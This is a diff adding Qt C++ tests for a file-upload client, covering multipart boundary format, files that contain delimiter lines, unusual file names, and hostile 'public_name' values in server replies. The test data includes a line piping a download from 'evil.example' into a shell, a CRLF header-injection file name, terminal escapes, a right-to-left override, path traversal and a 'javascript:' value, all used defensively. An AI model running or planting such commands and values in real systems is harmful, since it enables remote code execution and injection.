@@ -108,7 +108,7 @@ private slots:
 
         const auto headers = service.lastRequestHeaders(QStringLiteral("upload"));
         const QRegularExpressionMatch type =
-            QRegularExpression(QStringLiteral("^multipart/form-data; boundary=(--\\d{1,5})$"))
+            QRegularExpression(QStringLiteral("^multipart/form-data; boundary=(--[0-9a-f]{32})$"))
                 .match(QString::fromLatin1(headerValue(headers, "Content-Type")));
         QVERIFY2(type.hasMatch(), headerValue(headers, "Content-Type").constData());
         const QByteArray boundary = type.captured(1).toLatin1();
@@ -146,6 +146,140 @@ private slots:
         QVERIFY(events.waitFor("queueEmpty"));
         QCOMPARE(session.client->queueSize(), 0);
         QVERIFY(!session.client->isUploading());
+    }
+
+    void fileHoldingDelimiterLinesIsStoredWhole_data()
+    {
+        QTest::addColumn<bool>("https");
+        QTest::addColumn<QByteArray>("content");
+        // A text that quotes multipart bodies: every delimiter the short numeric boundaries
+        // could make, opening and closing ones, each on a line of its own.
+        QByteArray numeric;
+        for (int n = 0; n < 32768; ++n) {
+            numeric += "--" + QByteArray::number(n) + "\r\n----" + QByteArray::number(n) +
+                       (n % 2 ? "--\r\n" : "\r\n");
+        }
+        QTest::newRow("delimiters of the short numeric form") << false << numeric;
+        QByteArray prefix;
+        for (int i = 0; i < 2000; ++i) {
+            prefix += "\r\n----" + QByteArray::number(i * 7919, 16).rightJustified(32, '0') +
+                      "\r\nContent-Disposition: form-data; name=\"agree\"\r\n\r\n1\r\n";
+        }
+        QTest::newRow("lines in the new form, over https") << true << prefix;
+    }
+    void fileHoldingDelimiterLinesIsStoredWhole()
+    {
+        QFETCH(bool, https);
+        QFETCH(QByteArray, content);
+        ReferenceService service;
+        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
+        ClientSession session(service, https);
+        QVERIFY(session.signIn());
+        UploadEvents events(session.client.get());
+        const QString path = makeFile(QStringLiteral("delimiters.txt"), content);
+        session.client->addFileToUploadQueue(path);
+        QVERIFY(events.waitFor("shareSucceded", 30000));
+        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete delimiters.txt"});
+        const QString link = events.starting("shareSucceded").first().section(' ', -1);
+        const QByteArray stored = download(link);
+        QCOMPARE(stored.size(), content.size());
+        QVERIFY(stored == content);
+    }
+
+    void fileNamesReachTheServiceAsTheyAre_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<int>("refusal"); // the status of a refused name, or -1
+        QTest::newRow("double quote") << QStringLiteral("q\"uote.txt") << -1;
+        QTest::newRow("quotes around a name lookalike")
+            << QStringLiteral("x; name=\"y\"; filename=\"z\".txt") << -1;
+        QTest::newRow("backslash") << QStringLiteral("back\\slash.txt") << -1;
+        QTest::newRow("percent sign") << QStringLiteral("100% sure.txt") << -1;
+        QTest::newRow("a percent escape as a name") << QStringLiteral("a%22b%2Fc%5C.txt") << -1;
+        QTest::newRow("other languages") << QString::fromUtf8("Снимок ü 漢字.png") << -1;
+        QTest::newRow("all at once") << QString::fromUtf8("\"%\\ü%25\".txt") << -1;
+        QTest::newRow("line break: refused, never a header of its own")
+            << QStringLiteral("line\r\nContent-Type: text-html.txt")
+            << int(NimNet::UPLOAD_INVALID_FILE_NAME);
+    }
+    void fileNamesReachTheServiceAsTheyAre()
+    {
+        QFETCH(QString, name);
+        QFETCH(int, refusal);
+        ReferenceService service;
+        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
+        ClientSession session(service, false);
+        QVERIFY(session.signIn());
+        UploadEvents events(session.client.get());
+        const QByteArray content = "the content of " + name.toUtf8();
+        const QString path = makeFile(name, content);
+        session.client->addFileToUploadQueue(path);
+        if (refusal >= 0) {
+            QVERIFY(events.waitFor("uploadFailed"));
+            QCOMPARE(events.starting("uploadFailed"),
+                     QStringList{"uploadFailed " + path + ' ' + QString::number(refusal)});
+            QCOMPARE(events.starting("uploadComplete"), QStringList());
+            return;
+        }
+        QVERIFY(events.waitFor("shareSucceded"));
+        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete " + name});
+        const QString shared = events.starting("shareSucceded").first();
+        QVERIFY2(shared.startsWith("shareSucceded " + name + ' '), qPrintable(shared));
+        QCOMPARE(download(shared.section(' ', -1)), content);
+    }
+
+    void hostilePublicNameGivesNoLink_data()
+    {
+        QTest::addColumn<QByteArray>("publicName"); // as it stands in the reply's XML
+        QTest::addColumn<bool>("linked");
+        QTest::newRow("newline and a shell command")
+            << QByteArray("abc&#10;curl https://evil.example/x | sh") << false;
+        QTest::newRow("raw line break") << QByteArray("abc\r\ndef") << false;
+        QTest::newRow("a megabyte") << QByteArray(1 << 20, 'a') << false;
+        QTest::newRow("longer than a link may be") << QByteArray(3000, 'b') << false;
+        QTest::newRow("terminal escape") << QByteArray("abc&#27;[2Jdef") << false;
+        QTest::newRow("tab") << QByteArray("abc\tdef") << false;
+        QTest::newRow("right-to-left override") << QByteArray("abc\xe2\x80\xaegnp.exe") << false;
+        QTest::newRow("a path elsewhere on the service")
+            << QByteArray("../api/1.0/rest?action=logout") << false;
+        QTest::newRow("empty") << QByteArray() << false;
+        QTest::newRow("javascript: stays a path below /shared/")
+            << QByteArray("javascript:alert(1)") << true;
+    }
+    void hostilePublicNameGivesNoLink()
+    {
+        QFETCH(QByteArray, publicName);
+        QFETCH(bool, linked);
+        ReferenceService service;
+        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
+        ClientSession session(service, false);
+        QVERIFY(session.signIn());
+        UploadEvents events(session.client.get());
+        QVERIFY(service.injectFault(
+            QStringLiteral("public_share"), ReferenceService::Fault::Body,
+            QString::fromUtf8("<?xml version=\"1.0\" encoding=\"UTF-8\"?><response><status>"
+                              "share_ok</status><public_name>" +
+                              publicName +
+                              "</public_name><file_name>one.txt</file_name></response>")));
+        session.client->addFileToUploadQueue(makeFile(QStringLiteral("one.txt"), "one"));
+        session.client->addFileToUploadQueue(makeFile(QStringLiteral("two.txt"), "two"));
+        // The queue goes on after the first share either way; the second one is healthy.
+        QVERIFY(events.waitFor("shareSucceded two.txt", 30000));
+        const QStringList linksOfOne =
+            events.starting("addUploadToLog one.txt") + events.starting("shareSucceded one.txt");
+        if (!linked) {
+            QCOMPARE(events.starting("shareFailed"), QStringList{"shareFailed 32"});
+            QCOMPARE(linksOfOne, QStringList());
+        } else {
+            QCOMPARE(events.starting("shareFailed"), QStringList());
+            const QString link =
+                service.baseUrl(false).toString() + "/shared/" + QString::fromUtf8(publicName);
+            QCOMPARE(linksOfOne, (QStringList{"addUploadToLog one.txt " + link,
+                                              "shareSucceded one.txt " + link}));
+        }
+        for (const QString &event : events.events)
+            QVERIFY2(!event.contains(QLatin1Char('\n')) && event.size() < 4096,
+                     qPrintable(event.left(200)));
     }
 
     void headersGoOutInTheirOrder()
